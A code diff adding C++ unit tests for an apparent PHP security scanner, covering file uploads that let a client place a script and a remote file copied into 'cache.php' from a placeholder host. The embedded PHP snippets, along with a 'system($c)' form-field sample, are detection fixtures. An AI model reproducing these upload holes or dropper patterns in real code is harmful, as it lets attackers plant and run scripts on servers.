@@ -135,6 +135,31 @@ TEST(PhpFlow, FormFieldsArriveAsGlobalsUnderRegisterGlobals) {
   EXPECT_TRUE(WorthParsing(Language::kPhp, "<input name=\"c\"><?php system($c);"));
 }
 
+TEST(PhpFlow, UploadsThatLetTheClientPlaceAScript) {
+  Check({
+      {"upload stored as a script", "<input name=\"userfile\" type=\"file\">\n"
+                                    "<?php move_uploaded_file($userfile, 'entry.php');",
+       Strength::kBlack, "flow_php_upload_to_script"},
+      {"client's name under a fixed folder, type unchecked",
+       "<?php $n = $_FILES['f']['name']; move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . $n);",
+       Strength::kSuspicious, "flow_php_upload_client_name"},
+      {"client's name with its extension checked",
+       "<?php $n = $_FILES['f']['name']; if (!in_array(strtolower(pathinfo($n, PATHINFO_EXTENSION)), $ok)) exit;\n"
+       "move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . $n);",
+       Strength::kNone},
+      {"server's own name with a fixed extension",
+       "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'images/' . md5($_FILES['f']['name']) . '.jpg');",
+       Strength::kNone},
+      {"remote file copied into a script", "<?php echo copy('http://example.test/s.txt', 'cache.php');",
+       Strength::kBlack, "flow_php_remote_dropper"},
+  });
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php echo copy('http://example.test/s.txt', 'cache.php');"));
+  EXPECT_TRUE(WorthParsing(Language::kPhp, "<input name=\"f\" type=\"file\"><?php move_uploaded_file($f, 'a.php');"));
+  // A licence header's address and a copy far below it: no reason to parse.
+  EXPECT_FALSE(WorthParsing(Language::kPhp, "<?php\n// see https://example.test/licence\n" +
+                                                std::string(600, ' ') + "\ncopy($from, $to);"));
+}
+
 TEST(PhpFlow, CodeFetchedFromAFixedAddressAndRunIsBlack) {
   Check({
       {"loader polling an address", "<?php $u = 'http://example.test/x.txt';\n"
